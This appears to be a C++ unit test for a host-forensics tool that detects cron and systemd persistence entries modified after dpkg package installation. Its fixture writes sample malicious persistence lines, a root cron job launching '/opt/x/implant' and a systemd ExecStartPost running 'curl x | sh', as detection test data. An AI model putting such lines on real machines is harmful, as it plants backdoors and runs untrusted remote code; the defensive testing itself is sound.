#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>

#include "platform/linux/linux_device.hpp"
#include "support/test_support.hpp"

namespace tarnwick {
namespace {

namespace fs = std::filesystem;

// A host in a folder whose packages installed a cron file (a configuration file: its digest is in
// dpkg's status) and a unit (its digest in the md5sums list), each with a line added since, beside
// an untouched packaged cron file and one no package installed.
class PackagedStartupTest : public testing::TarnwickTest {
  protected:
    void SetUp() override {
        TarnwickTest::SetUp();
        root = testing::scratchFolder("tarnwick-packaged-startup");
        const std::string job = "* * * * * root /usr/bin/true\n";
        write("etc/cron.d/job", job + "* * * * * root /opt/x/implant\n");
        write("etc/cron.d/same", job);
        write("etc/cron.d/mine", job);
        write("lib/systemd/system/svc.service",
              "[Service]\nExecStart=/usr/bin/true\nExecStartPost=/bin/sh -c 'curl x | sh'\n");
        write("var/lib/dpkg/info/cron.list", "/etc/cron.d/job\n/etc/cron.d/same\n");
        write("var/lib/dpkg/info/cron.conffiles", "/etc/cron.d/job\n/etc/cron.d/same\n");
        write("var/lib/dpkg/info/svc.list", "/lib/systemd/system/svc.service\n");
        write("var/lib/dpkg/info/svc.md5sums",
              "96c507a4f3d50f7269134da8b51522d0  lib/systemd/system/svc.service\n");
        write("var/lib/dpkg/status",
              "Package: cron\nConffiles:\n /etc/cron.d/job eac7db93255e69f1628ad6b7d2b0caa3\n"
              " /etc/cron.d/same EAC7DB93255E69F1628AD6B7D2B0CAA3\n\nPackage: svc\n");
        fs::create_directories(root / "proc");
    }
    void TearDown() override {
        fs::remove_all(root);
        TarnwickTest::TearDown();
    }
    void write(const std::string& path, const std::string& text) {
        fs::create_directories((root / path).parent_path());
        std::ofstream(root / path) << text;
    }
    fs::path root;
};

TEST_F(PackagedStartupTest, APackagedFileChangedSinceItsInstallNamesItsPackage) {
    LinuxRoots roots;
    roots.proc = root / "proc";
    roots.etc = root / "etc";
    roots.files = root;
    LinuxDevice host(roots);
    const auto entries = host.persistenceEntries();
    ASSERT_TRUE(entries);
    std::vector<std::string> seen;
    for (const auto& e : *entries) {
        if (e.file.starts_with("/etc/cron.d/") || e.file.starts_with("/lib/systemd/"))
            seen.push_back(e.file + " " + std::to_string(e.line) + " [" + e.changedFromPackage +
                           "]");
    }
    std::sort(seen.begin(), seen.end());
    EXPECT_EQ(seen,
              (std::vector<std::string>{"/etc/cron.d/job 1 [cron]", "/etc/cron.d/job 2 [cron]",
                                        "/etc/cron.d/mine 1 []", "/etc/cron.d/same 1 []",
                                        "/lib/systemd/system/svc.service 2 [svc]",
                                        "/lib/systemd/system/svc.service 3 [svc]"}));
}

}  // namespace
}  // namespace tarnwick
